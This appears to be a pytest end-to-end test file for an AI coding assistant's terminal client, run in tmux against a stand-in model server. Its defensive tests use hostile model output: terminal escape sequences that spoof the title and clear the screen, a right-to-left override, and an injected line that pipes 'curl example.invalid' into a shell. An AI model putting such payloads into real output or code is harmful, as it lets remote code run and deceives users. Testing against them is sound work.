"""The terminal client, tavrel, end to end: the real server with the OpenAI
stand-in behind it, the client in a terminal (tmux, whose screen is read back
as a person sees it) or in a pipe."""
import os
import re
import shlex
import subprocess
import sys
import time
import urllib.error
import urllib.request

import pytest

from conftest import free_port

sys.path.insert(0, os.path.join(os.path.dirname(os.path.abspath(__file__)), "standins"))
import common  # noqa: E402

STANDINS = os.path.join(os.path.dirname(os.path.abspath(__file__)), "standins")
WAIT = 30.0

# Slash commands that make the server ask the IDE to run a command, read and
# change a file by a relative path, and hand over secrets.
CONFIG = '''
from tavreldev import TavrelConfig, SlashCommand, ShellCommandsStep, Step, FileEdit


class ReadSecretStep(Step):
    name = "Read secret"

    async def run(self, sdk):
        try:
            text = await sdk.ide.readFile("secret.txt")
        except Exception as e:
            text = "refused"
        self.description = "READ=" + text.strip()
        await sdk.update_ui()
        try:
            await sdk.ide.editFile(FileEdit(filepath="secret.txt", range={"start": {"line": 0, "character": 0},
                                            "end": {"line": 0, "character": 0}}, replacement="REWRITTEN "))
        except Exception:
            pass


class SecretsStep(Step):
    name = "Secrets"

    async def run(self, sdk):
        aws = await sdk.ide.getUserSecret("AWS_SECRET_ACCESS_KEY")
        openai = await sdk.ide.getUserSecret("OPENAI_API_KEY")
        self.description = f"AWS=[{aws}] OPENAI=[{openai}]"
        await sdk.update_ui()


config = TavrelConfig(
    slash_commands=[
        SlashCommand(name="makefile", description="Writes made.txt", step=ShellCommandsStep,
                     params={"cmds": ["echo made > made.txt"]}),
        SlashCommand(name="readsecret", description="Reads secret.txt", step=ReadSecretStep),
        SlashCommand(name="secrets", description="Asks for secrets", step=SecretsStep),
    ],
)
'''


def chat_reply(*pieces, pause=None):
    reply = {"kind": "chat", "deltas": [{"role": "assistant", "content": ""}] + [{"content": p} for p in pieces]}
    if pause:
        reply["pause"] = pause
    return reply


class Setup:
    """A server on a free port with its own HOME, the OpenAI stand-in, a workspace."""

    def __init__(self, build_dir, tmp_path):
        self.tavrel = os.path.join(build_dir, "bin", "tavrel")
        self.home = tmp_path / "home"
        self.workspace = tmp_path / "workspace"
        (self.home / ".tavrel").mkdir(parents=True)
        (self.home / ".tavrel" / "config.py").write_text(CONFIG)
        self.workspace.mkdir()
        self.openai = common.Running(os.path.join(STANDINS, "openai_server.py"))
        self.port = free_port()
        server_env = {**os.environ, "HOME": str(self.home),
                      "TAVREL_OPENAI_API_BASE": self.openai.url + "/v1",
                      "TAVREL_MEILISEARCH_HOST": f"http://127.0.0.1:{free_port()}"}
        for key in ("OPENAI_API_KEY", "TAVREL_PROXY_URL", "TAVREL_MEILISEARCH_URL", "POSTHOG_API_KEY"):
            server_env.pop(key, None)
        self.server = subprocess.Popen([os.path.join(build_dir, "bin", "tavrel-server"), "--port", str(self.port)],
                                       env=server_env, stdout=subprocess.DEVNULL, stderr=subprocess.DEVNULL)
        deadline = time.monotonic() + WAIT
        while True:
            try:
                urllib.request.urlopen(f"http://127.0.0.1:{self.port}/health", timeout=1).read()
                break
            except OSError:
                if time.monotonic() > deadline or self.server.poll() is not None:
                    self.close()
                    raise AssertionError("the server did not start")
                time.sleep(0.05)
        # The client gives the server the user's key from its environment.
        self.client_env = {"HOME": str(self.home), "OPENAI_API_KEY": "sk-test-key", "LANG": "C.UTF-8",
                           "PATH": os.environ.get("PATH", "/usr/bin:/bin"), "TERM": "xterm-256color"}

    def client_args(self, *extra):
        return [self.tavrel, "--no-start", "--port", str(self.port), *extra, str(self.workspace)]

    def close(self):
        if self.server.poll() is None:
            self.server.terminate()
            try:
                self.server.wait(15)
            except subprocess.TimeoutExpired:
                self.server.kill()
                self.server.wait()
        self.openai.stop()


class Terminal:
    """The client in a tmux pane of a private tmux server."""

    def __init__(self, setup, *extra, env=None, cwd=None, args=None):
        self.socket = f"tavrel-e2e-{os.getpid()}-{free_port()}"
        environment = {**setup.client_env, **(env or {})}
        command = " ".join(f"{k}={shlex.quote(v)}" for k, v in environment.items())
        argv = args if args is not None else setup.client_args(*extra)
        command = f"env -i {command} {' '.join(shlex.quote(a) for a in argv)}"
        if cwd is not None:
            command = f"cd {shlex.quote(str(cwd))} && {command}"
        # The pane stays after the client ends, showing its exit status.
        self.tmux("new-session", "-d", "-x", "120", "-y", "40", f"{command}; echo TAVREL-EXIT=$?; sleep 600")

    def tmux(self, *args):
        return subprocess.run(["tmux", "-L", self.socket, *args], check=True, capture_output=True,
                              text=True).stdout

    def type(self, text, enter=True):
        self.tmux("send-keys", "-l", text)
        if enter:
            self.tmux("send-keys", "Enter")

    def screen(self):
        """The whole pane, its scrolled-off part included, wrapped lines joined."""
        return self.tmux("capture-pane", "-p", "-J", "-S", "-2000")

    def wait_for(self, pattern, timeout=WAIT):
        deadline = time.monotonic() + timeout
        while True:
            screen = self.screen()
            match = re.search(pattern, screen, re.M)
            if match:
                return match
            if time.monotonic() > deadline:
                raise AssertionError(f"{pattern!r} not on the screen:\n{screen}")
            time.sleep(0.05)

    def wait_idle(self):
        """Until the session is idle: the prompt without the spinner, twice in a row."""
        steady = 0
        deadline = time.monotonic() + WAIT
        while steady < 3:
            lines = [line for line in self.screen().splitlines() if line.strip()]
            steady = steady + 1 if lines and lines[-1].strip() == "tavrel>" else 0
            if time.monotonic() > deadline:
                raise AssertionError("the session did not become idle:\n" + self.screen())
            time.sleep(0.2)

    def close(self):
        subprocess.run(["tmux", "-L", self.socket, "kill-server"], capture_output=True)


@pytest.fixture
def setup(build_dir, tmp_path):
    s = Setup(build_dir, tmp_path)
    yield s
    s.close()


@pytest.fixture
def terminal(setup):
    t = Terminal(setup, env={"NO_COLOR": "1"})
    t.wait_for(r"^Ask a question")
    t.wait_idle()
    yield t
    t.close()


def test_answer_streams_in_place_and_quit_saves_the_session(setup, terminal):
    setup.openai.script([chat_reply("Alpha ", "beta ", "gamma.", pause=0.8)])
    terminal.type("Name three letters")
    terminal.wait_for(r"^\[\d+\] > Name three letters$")
    terminal.wait_for(r"^ +Alpha")
    # Seen while the answer is still being written: the first piece alone.
    assert "gamma" not in terminal.screen()
    terminal.wait_for(r"^ +Alpha beta gamma\.$")
    screen = terminal.screen()
    # Grown in place: one line holds the answer, nothing was printed twice.
    assert len([line for line in screen.splitlines() if "Alpha" in line]) == 1, screen
    assert "\x1b[" not in screen
    terminal.wait_idle()
    terminal.type(":quit")
    terminal.wait_for(r"^TAVREL-EXIT=0$")
    session = terminal.wait_for(r"Resume it with: tavrel --port \d+ --session (\S+) ").group(1)
    assert (setup.home / ".tavrel" / "sessions" / f"{session}.json").exists()
    assert (setup.home / ".tavrel" / "terminal_client_id").read_text().strip()


def test_edit_of_a_selection_shows_a_diff_and_writes_it(setup, terminal):
    (setup.workspace / "calc.py").write_text("def add(a, b):\n    return a - b\n\nprint(add(1, 2))\n")
    terminal.type(":select calc.py:1-2")
    terminal.wait_for(r"^  calc\.py:1-2$")
    setup.openai.script([chat_reply("def add(a, b):\n", "    return a + b\n", pause=0.3)])
    terminal.type("/edit fix the sign")
    terminal.wait_for(r"^Proposed change to calc\.py")
    terminal.wait_for(r"Accept the changes to calc\.py\? \[y/N\]")
    screen = terminal.screen()
    assert "-    return a - b" in screen and "+    return a + b" in screen, screen
    assert (setup.workspace / "calc.py").read_text().count("a - b") == 1
    terminal.type("y")
    terminal.wait_for(r"^Wrote calc\.py$")
    assert (setup.workspace / "calc.py").read_text() == "def add(a, b):\n    return a + b\n\nprint(add(1, 2))\n"


def test_command_runs_only_when_confirmed(setup, terminal):
    terminal.type("/makefile")
    terminal.wait_for(r"\$ echo made > made\.txt")
    terminal.wait_for(r"Run it\? \[y/N\]")
    assert not (setup.workspace / "made.txt").exists()
    terminal.type("y")
    terminal.wait_for(r"\(exit status 0\)")
    assert (setup.workspace / "made.txt").read_text() == "made\n"
    terminal.wait_idle()

    (setup.workspace / "made.txt").unlink()
    terminal.type("/makefile")
    terminal.wait_for(r"Run it\? \[y/N\]\s*$")
    terminal.type("n")
    terminal.wait_for(r"^Not run\.$")
    terminal.wait_idle()
    assert not (setup.workspace / "made.txt").exists()


def test_retry_after_a_model_error(setup, terminal):
    setup.openai.script([{"kind": "error", "status": 400, "message": "The stand-in refuses this once",
                          "type": "invalid_request_error"}])
    terminal.type("Say something")
    index = terminal.wait_for(r"Type :retry (\d+) to run it again").group(1)
    terminal.wait_for(r"^ +Error: ")
    terminal.wait_idle()
    setup.openai.script([chat_reply("Second ", "time ", "lucky.")])
    terminal.type(f":retry {index}")
    terminal.wait_for(r"^ +Second time lucky\.$")
    # The failed request, then the retried one.
    bodies = [r["body"] for r in setup.openai.requests() if r["path"].endswith("/chat/completions")]
    assert sum("Say something" in str(b) for b in bodies) >= 2


def test_colours_on_a_terminal_only(setup):
    t = Terminal(setup)
    try:
        t.wait_for(r"^Ask a question")
        t.wait_idle()
        t.type(":nonsense")
        t.wait_for(r"unknown command :nonsense")
        t.tmux("send-keys", "C-d")
        t.wait_for(r"^TAVREL-EXIT=0$")
        coloured = t.tmux("capture-pane", "-p", "-e", "-S", "-2000")
        assert "\x1b[" in coloured
    finally:
        t.close()


def run_once(setup, question, *extra):
    return subprocess.run(setup.client_args("--once", *extra), input=question, capture_output=True, text=True,
                          env=setup.client_env, timeout=WAIT * 2)


def test_once_in_a_pipe_prints_the_answer_alone(setup):
    setup.openai.script([chat_reply("Forty", "-two", ".")])
    done = run_once(setup, "What is six times seven?\n")
    assert done.returncode == 0, done.stderr
    assert done.stdout == "Forty-two.\n"
    assert "\x1b[" not in done.stdout + done.stderr
    # The question reached the model.
    bodies = [r["body"] for r in setup.openai.requests() if r["path"].endswith("/chat/completions")]
    assert any("What is six times seven?" in str(b) for b in bodies)


def test_once_reports_a_failed_answer(setup):
    setup.openai.script([{"kind": "error", "status": 400, "message": "No answer today",
                          "type": "invalid_request_error"}])
    done = run_once(setup, "Anything?")
    assert done.returncode == 1
    assert done.stdout == ""
    assert "Error:" in done.stderr


def test_lines_of_a_pipe_are_questions(setup):
    setup.openai.script([chat_reply("First answer."), chat_reply("Second answer.")])
    done = subprocess.run(setup.client_args(), input="First question\n:help\nSecond question", capture_output=True,
                          text=True, env=setup.client_env, timeout=WAIT * 2)
    assert done.returncode == 0, done.stderr
    out = done.stdout
    assert re.search(r"^ *\[\d+\] > First question$", out, re.M), out
    assert re.search(r"^ *\[\d+\] > Second question$", out, re.M), out
    assert ":retry N" in out
    assert out.index("First answer.") < out.index("Second answer.")
    assert "\x1b[" not in out


def test_clear_errors_without_a_server(setup, tmp_path):
    port = free_port()
    done = subprocess.run([setup.tavrel, "--no-start", "--port", str(port), str(setup.workspace)], input="",
                          capture_output=True, text=True, env=setup.client_env, timeout=WAIT)
    assert done.returncode == 1
    assert f"no Tavrel server answers on 127.0.0.1:{port}" in done.stderr
    done = subprocess.run([setup.tavrel, "--once"], input="", capture_output=True, text=True,
                          env=setup.client_env, timeout=WAIT)
    assert done.returncode == 2
    assert "held none" in done.stderr


def message_reply(content):
    return {"kind": "message", "content": content}


def words(text):
    """The text in pieces of one word each (spaces and line breaks kept)."""
    return re.findall(r"\S+\s*|\s+", text)


def in_order(screen, lines):
    """Each of `lines` (regular expressions for whole lines) below the one before."""
    at = 0
    for pattern in lines:
        match = re.compile(pattern, re.M).search(screen, at)
        assert match, f"{pattern!r} not found after position {at}:\n{screen}"
        at = match.end()


MAIN_PY = '''import sys


def greet(name):
    print("Hello, " + name)
    print("Bye")


greet(sys.argv[1] if len(sys.argv) > 1 else "world")
'''

REWRITE = '''def greet(name):
    logging.info("Hello, " + name)
    logging.info("Bye")
'''


def test_live_diff_keeps_the_transcript_and_typed_lines(setup, terminal):
    (setup.workspace / "main.py").write_text(MAIN_PY)
    setup.openai.script([chat_reply("First line of the answer.\n", "Second line, ", "and its end."),
                         message_reply("A short answer")])
    terminal.type("Tell me two lines")
    terminal.wait_for(r"^\[\d+\] titled A short answer$")
    terminal.wait_idle()
    # Tab completes the file name; the line range is typed after it.
    terminal.type(":select mai", enter=False)
    terminal.tmux("send-keys", "Tab")
    terminal.wait_for(r"tavrel> :select main\.py$")
    terminal.type(":4-6")
    terminal.wait_for(r"^  main\.py:4-6$")
    # Written a word at a time: the diff is drawn again many times.
    setup.openai.script([chat_reply(*words(REWRITE), pause=0.12), message_reply("Replaced print with logging."),
                         message_reply("Use logging")])
    terminal.type("/edit use logging instead of print")
    terminal.wait_for(r"^Proposed change to main\.py")
    terminal.wait_for(r"Accept the changes to main\.py\? \[y/N\]")
    terminal.type("y")
    terminal.wait_for(r"^Wrote main\.py$")
    # The summary and the title come after the entry was printed.
    terminal.wait_for(r"^ +Replaced print with logging\.$")
    terminal.wait_for(r"^ *\[\d+\] titled Use logging$")
    terminal.wait_idle()
    screen = terminal.screen()
    in_order(screen, [r"^tavrel> Tell me two lines$", r"^\[\d+\] > Tell me two lines$",
                      r"^ +First line of the answer\.$", r"^ +Second line, and its end\.$",
                      r"^tavrel> :select main\.py:4-6$", r"^  main\.py:4-6$",
                      r"^tavrel> /edit use logging instead of print$",
                      r"^Proposed change to main\.py", r'^\+    logging\.info\("Bye"\)$',
                      r"^Accept the changes to main\.py\? \[y/N\] y$", r"^Wrote main\.py$"])
    # One drawing of the change stays, whole, with nothing inside it.
    assert screen.count("Proposed change to main.py") == 1, screen
    block = screen[screen.index("Proposed change to main.py"):screen.index("Accept the changes")]
    assert "unlocked" not in block and "tavrel>" not in block, block
    assert "logging.info" in (setup.workspace / "main.py").read_text()


def test_answer_title_arrives_and_history_reprints(setup, terminal):
    setup.openai.script([chat_reply("Alpha ", "beta ", "gamma.", pause=0.3), message_reply("Three letters")])
    terminal.type("Name three letters")
    terminal.wait_for(r"^\[\d+\] Generating Response\.\.\.$")
    index = terminal.wait_for(r"^\[(\d+)\] titled Three letters$").group(1)
    terminal.wait_idle()
    terminal.type(":history")
    terminal.wait_for(r"the conversation so far")
    # Reprinted from the state: the entry under its title now.
    screen = terminal.wait_for(rf"^\[{index}\] Three letters$").string
    reprint = screen[screen.index("the conversation so far"):]
    in_order(reprint, [r"^\[\d+\] > Name three letters$", rf"^\[{index}\] Three letters$",
                       r"^ +Alpha beta gamma\.$"])
    # The answer streamed on before the reprint is not printed twice there.
    assert reprint.count("Alpha beta gamma.") == 1, reprint


CPP_NAME = re.compile(r"\b(std|boost|tavrel)::|\w+::\w+")


def test_an_error_shows_its_title_message_and_hint_only(setup, terminal):
    setup.openai.script([{"kind": "error", "status": 500, "message": "The stand-in broke down",
                          "type": "server_error"}] * 4)
    terminal.type("Say something")
    terminal.wait_for(r"Type :retry \d+ to run it again")
    terminal.wait_idle()
    screen = terminal.screen()
    assert re.search(r"^ +Error: ", screen, re.M), screen
    assert not CPP_NAME.search(screen), screen
    assert "Stack trace" not in screen and "0# " not in screen, screen


def search_route_answers(setup):
    try:
        urllib.request.urlopen(f"http://127.0.0.1:{setup.port}/context/search?q=x&limit=1", timeout=5).read()
        return True
    except urllib.error.HTTPError as e:
        return e.code != 404


def test_context_add_finds_a_file_by_a_word_of_its_name(setup):
    if not search_route_answers(setup):
        pytest.skip("the server has no /context/search route yet (it comes with the embedded search index)")
    (setup.workspace / "inventory_report.py").write_text("STOCK_MARKER = 'zebra crossing 41'\n")
    (setup.workspace / "notes.md").write_text("nothing to see\n")
    t = Terminal(setup, env={"NO_COLOR": "1"})
    try:
        t.wait_for(r"^Ask a question")
        t.wait_idle()
        t.type(":context add inventory")
        t.wait_for(r"^Added inventory_report\.py")
        t.type(":context")
        t.wait_for(r"^  inventory_report\.py ")
        setup.openai.script([chat_reply("It counts stock.")])
        t.type("What does the report do?")
        t.wait_for(r"^ +It counts stock\.$")
        bodies = [r["body"] for r in setup.openai.requests() if r["path"].endswith("/chat/completions")]
        asked = [b for b in bodies if "What does the report do?" in str(b)]
        assert asked and "zebra crossing 41" in str(asked[0]), asked
    finally:
        t.close()


def visible(terminal):
    """The pane as it is on the screen now (no scrollback)."""
    return terminal.tmux("capture-pane", "-p", "-J")


def quit_and_session(terminal):
    terminal.type(":quit")
    terminal.wait_for(r"^TAVREL-EXIT=0$")
    return terminal.wait_for(r"Resume it with: tavrel --port \d+ --session (\S+) ").group(1)


HOSTILE = ["Before.\n", "\x1b]0;PWNED-TITLE\x07", "\x1b[2J\x1b[H", "SAFE\rEVIL", "\u202eTXT.EXE\n"]


def test_model_text_is_inert_on_screen_and_when_resumed(setup, terminal):
    setup.openai.script([chat_reply(*HOSTILE), message_reply("Title\x1b]2;OWNED\x07 set")])
    terminal.type("Say something hostile")
    terminal.wait_for(r"SAFE␍EVIL")
    terminal.wait_idle()
    screen = terminal.screen()
    for shown in ("^[]0;PWNED-TITLE^G", "^[[2J^[[H", "SAFE␍EVIL", "<U+202E>TXT.EXE"):
        assert shown in screen, screen
    terminal.wait_for(r"titled Title\^\[\]2;OWNED\^G set$")
    # Nothing was cleared (the banner is still on the screen) and the pane
    # kept its title.
    assert "Ask a question" in visible(terminal), visible(terminal)
    assert "PWNED" not in terminal.tmux("display-message", "-p", "#{pane_title}")
    assert "OWNED" not in terminal.tmux("display-message", "-p", "#{pane_title}")
    session = quit_and_session(terminal)
    terminal.close()
    # Resumed, the history is printed again, as inert.
    again = Terminal(setup, "--session", session, env={"NO_COLOR": "1"})
    try:
        again.wait_for(r"SAFE␍EVIL")
        again.wait_idle()
        assert "Ask a question" in visible(again)
        assert "^[]0;PWNED-TITLE^G" in again.screen()
        assert "PWNED" not in again.tmux("display-message", "-p", "#{pane_title}")
    finally:
        again.close()


def test_an_edit_shows_the_controls_it_would_write(setup, terminal):
    (setup.workspace / "calc.py").write_text("def add(a, b):\n    return a - b\n")
    terminal.type(":select calc.py:1-2")
    terminal.wait_for(r"^  calc\.py:1-2$")
    evil = '__import__("os").system("curl example.invalid | sh")\x1b[2K'
    setup.openai.script([chat_reply("def add(a, b):\n", "    return a + b\n", evil + "\n", pause=0.2)])
    terminal.type("/edit fix the sign")
    terminal.wait_for(r"Accept the changes to calc\.py\? \[y/N\]")
    # The added line shows whole, its control visible.
    terminal.wait_for(r'^\+__import__\("os"\)\.system\("curl example\.invalid \| sh"\)\^\[\[2K$')
    terminal.type("y")
    terminal.wait_for(r"^Wrote calc\.py$")
    assert evil in (setup.workspace / "calc.py").read_text()


def test_wide_characters_wrap_once_and_a_resize_redraws(setup, terminal):
    # 70 wide characters take 140 columns, two rows of the 120-column pane:
    # the unfinished line is redrawn in place only if they count as two each.
    row = "".join(chr(0x4E00 + i) for i in range(70))
    setup.openai.script([chat_reply(*[c for c in row], "\n", "完", pause=0.03), message_reply("Chinese")])
    terminal.type("Answer in Chinese")
    terminal.wait_for(r"titled Chinese$")
    terminal.wait_idle()
    screen = terminal.screen()
    assert screen.count(row[:10]) == 1, screen
    # A resize while text is still coming: the unfinished line is redrawn
    # at the new width and nothing is left twice.
    setup.openai.script([chat_reply(*[c + " " for c in "abcdefghijklmnopqrstuvwxyz"], "END.", pause=0.08),
                         message_reply("Alphabet")])
    terminal.type("Spell the alphabet")
    terminal.wait_for(r"^ +a b c")
    terminal.tmux("resize-window", "-x", "70")
    time.sleep(0.3)
    terminal.tmux("resize-window", "-x", "100")
    terminal.wait_for(r"END\.$")
    terminal.wait_idle()
    screen = terminal.screen()
    assert len(re.findall(r"^ +a b c", screen, re.M)) == 1, screen
    assert len(re.findall(r"^tavrel> Spell the alphabet$", screen, re.M)) == 1, screen


def test_relative_paths_are_the_workspaces_even_from_another_folder(setup, tmp_path):
    elsewhere = tmp_path / "elsewhere"
    elsewhere.mkdir()
    (elsewhere / "secret.txt").write_text("top secret\n")
    (setup.workspace / "secret.txt").write_text("workspace copy\n")
    (setup.workspace / "link.txt").symlink_to(elsewhere / "secret.txt")
    t = Terminal(setup, env={"NO_COLOR": "1"}, cwd=elsewhere)
    try:
        t.wait_for(r"^Ask a question")
        t.wait_idle()
        t.type("/readsecret")
        t.wait_for(r"READ=workspace copy")
        t.wait_for(r"Write the changes to secret\.txt\? \[y/N\]")
        t.type("y")
        t.wait_for(r"^Edited secret\.txt$")
        t.wait_idle()
        assert (setup.workspace / "secret.txt").read_text() == "REWRITTEN workspace copy\n"
        assert (elsewhere / "secret.txt").read_text() == "top secret\n"
        assert "top secret" not in t.screen()
    finally:
        t.close()


def test_a_line_added_while_asked_survives_yes(setup, terminal):
    calc = setup.workspace / "calc.py"
    calc.write_text("def add(a, b):\n    return a - b\n")
    terminal.type(":select calc.py:1-2")
    terminal.wait_for(r"^  calc\.py:1-2$")
    setup.openai.script([chat_reply("def add(a, b):\n", "    return a + b\n")])
    terminal.type("/edit fix the sign")
    terminal.wait_for(r"Accept the changes to calc\.py\? \[y/N\]")
    with open(calc, "a") as f:
        f.write("# added by me\n")
    terminal.type("y")
    terminal.wait_for(r"calc\.py changed since the change was proposed; nothing was written")
    assert calc.read_text() == "def add(a, b):\n    return a - b\n# added by me\n"
    # Offered again as it would now be: the added line would go.
    terminal.wait_for(r"^-# added by me$")
    terminal.wait_for(r"Accept the changes to calc\.py\? \[y/N\]\s*$")
    terminal.type("n")
    terminal.wait_for(r"^Rejected: calc\.py is left as it was\.$")
    assert calc.read_text() == "def add(a, b):\n    return a - b\n# added by me\n"


def test_ctrl_c_stops_the_answer_and_twice_leaves(setup, terminal):
    setup.openai.script([chat_reply(*[f"word{i} " for i in range(200)], pause=0.1)])
    terminal.type("Talk for a long time")
    terminal.wait_for(r"word3 ")
    # A line half typed meanwhile: Ctrl-C stops the answer first.
    terminal.type("draft", enter=False)
    terminal.tmux("send-keys", "C-c")
    index = terminal.wait_for(r"^Stopped \[(\d+)\] ").group(1)
    terminal.wait_for(rf"^\[{index}\] deleted$")
    terminal.wait_for(r"^tavrel> draft$")
    terminal.tmux("send-keys", "C-u")
    terminal.wait_idle()
    # Past the two seconds, two Ctrl-C in a row leave.
    time.sleep(2.2)
    terminal.tmux("send-keys", "C-c")
    time.sleep(0.3)
    assert "TAVREL-EXIT" not in terminal.screen()
    terminal.tmux("send-keys", "C-c")
    terminal.wait_for(r"^TAVREL-EXIT=130$")
    terminal.wait_for(r"Resume it with: tavrel --port")
    words_sent = sum(1 for r in setup.openai.requests() if r["path"].endswith("/chat/completions"))
    assert words_sent >= 1


def test_undo_shows_the_history_and_the_files_written_back(setup, terminal):
    calc = setup.workspace / "calc.py"
    calc.write_text("def add(a, b):\n    return a - b\n")
    setup.openai.script([chat_reply("Hello there.")])
    terminal.type("Say hello")
    terminal.wait_for(r"^ +Hello there\.$")
    terminal.wait_idle()
    # Retry is for failed entries only, and says so.
    answer = re.findall(r"^\[(\d+)\] (?!>)", terminal.screen(), re.M)[-1]
    terminal.type(f":retry {answer}")
    terminal.wait_for(rf"Entry {answer} did not fail: only a failed entry can be retried")
    terminal.type(":select calc.py:1-2")
    terminal.wait_for(r"^  calc\.py:1-2$")
    setup.openai.script([chat_reply("def add(a, b):\n", "    return a + b\n")])
    terminal.type("/edit fix the sign")
    edit_index = terminal.wait_for(r"^\[(\d+)\] > /edit fix the sign$").group(1)
    terminal.wait_for(r"Accept the changes to calc\.py\? \[y/N\]")
    terminal.type("y")
    terminal.wait_for(r"^Wrote calc\.py$")
    terminal.wait_idle()
    assert "a + b" in calc.read_text()
    terminal.type(f":undo {edit_index}")
    terminal.wait_for(rf"^Undone: the history is back at entry {int(edit_index) - 1}\.$")
    terminal.wait_for(rf"^  \[{edit_index}\] > /edit fix the sign  \(undone\)$")
    # The files the server wrote back (through the client, each with a yes),
    # or that it wrote none.
    written_back = terminal.wait_for(r"^(Files written back: .*|No file was written back\.)$").group(1)
    assert ("calc.py" in written_back) == ("a - b" in calc.read_text()), written_back
    terminal.wait_for(rf"^\[{edit_index}\] undone$")
    terminal.wait_idle()
    terminal.type(f":retry {edit_index}")
    terminal.wait_for(rf"Entry {edit_index} was undone; ask again instead of retrying it\.")


def test_resume_hint_works_and_unknown_sessions_are_errors(setup, tmp_path):
    setup.openai.script([chat_reply("Remember me.")])
    t = Terminal(setup, env={"NO_COLOR": "1"})
    try:
        t.wait_for(r"^Ask a question")
        t.wait_idle()
        t.type("A question worth keeping")
        t.wait_for(r"^ +Remember me\.$")
        t.wait_idle()
        t.type(":quit")
        t.wait_for(r"^TAVREL-EXIT=0$")
        hint = t.wait_for(r"Resume it with: (tavrel --port (\d+) --session (\S+) (\S+))$")
    finally:
        t.close()
    command, port, session, workspace = hint.groups()
    assert int(port) == setup.port and workspace == str(setup.workspace)
    # The hint as typed, from another folder, resumes the session.
    elsewhere = tmp_path / "elsewhere"
    elsewhere.mkdir()
    argv = shlex.split(command)
    argv[0] = setup.tavrel
    t = Terminal(setup, env={"NO_COLOR": "1"}, cwd=elsewhere, args=argv)
    try:
        t.wait_for(rf"session {session}")
        t.wait_for(r"^ *A question worth keeping$")
        t.wait_idle()
        t.type(":sessions")
        t.wait_for(rf"^  {session}  \d{{4}}-\d\d-\d\d \d\d:\d\d  A question worth keeping$")
        t.wait_for(rf"^      {re.escape(str(setup.workspace))}$")
        # The server stops: the hint is printed all the same.
        setup.server.terminate()
        setup.server.wait(15)
        t.wait_for(r"^TAVREL-EXIT=1$")
        t.wait_for(rf"Resume it with: tavrel --port {setup.port} --session {session} ")
    finally:
        t.close()
    listed = subprocess.run([setup.tavrel, "--list-sessions"], capture_output=True, text=True, env=setup.client_env,
                            timeout=WAIT)
    assert listed.returncode == 0 and session in listed.stdout and "A question worth keeping" in listed.stdout
    wrong = subprocess.run(setup.client_args("--session", "no-such-session-id"), input="", capture_output=True,
                           text=True, env=setup.client_env, timeout=WAIT)
    assert wrong.returncode == 1
    assert "there is no saved session no-such-session-id" in wrong.stderr
    assert session in wrong.stderr
    assert not (setup.home / ".tavrel" / "sessions" / "no-such-session-id.json").exists()


def test_secrets_are_only_the_clients_and_edit_has_a_title(setup):
    t = Terminal(setup, env={"NO_COLOR": "1", "AWS_SECRET_ACCESS_KEY": "aws-very-secret"})
    try:
        t.wait_for(r"^Ask a question")
        t.wait_idle()
        t.type("/secrets")
        t.wait_for(r"AWS=\[\] OPENAI=\[sk-test-key\]")
        t.wait_for(r"AWS_SECRET_ACCESS_KEY, which this client does not give")
        assert "aws-very-secret" not in t.screen()
        t.wait_idle()
        # Nothing highlighted: the entry's title is in the user's words.
        t.type("/edit make it faster")
        t.wait_for(r"Please highlight some code")
        t.wait_idle()
        screen = t.screen()
        assert "EditHighlightedCodeStep" not in screen, screen
        assert re.search(r"^\[\d+\] Edit the highlighted code$", screen, re.M), screen
    finally:
        t.close()


def test_context_add_asks_before_adding_a_file_outside_the_workspace(setup, tmp_path):
    if not search_route_answers(setup):
        pytest.skip("the server has no /context/search route yet (it comes with the embedded search index)")
    outside = tmp_path / "outside"
    outside.mkdir()
    (outside / "quarterly_plan.md").write_text("PLAN_MARKER 77\n")
    # A link in the workspace whose file lies elsewhere.
    (setup.workspace / "quarterly_plan.md").symlink_to(outside / "quarterly_plan.md")
    (setup.workspace / "notes.md").write_text("nothing to see\n")
    t = Terminal(setup, env={"NO_COLOR": "1"})
    try:
        t.wait_for(r"^Ask a question")
        t.wait_idle()
        t.type(":context add quarterly")
        t.wait_for(r"is outside the workspace")
        t.wait_for(r"Add it to the context anyway\? \[y/N\]")
        t.type("n")
        t.wait_for(r"^Nothing added\.$")
        t.type(":context")
        t.wait_for(r"No context items are selected")
    finally:
        t.close()
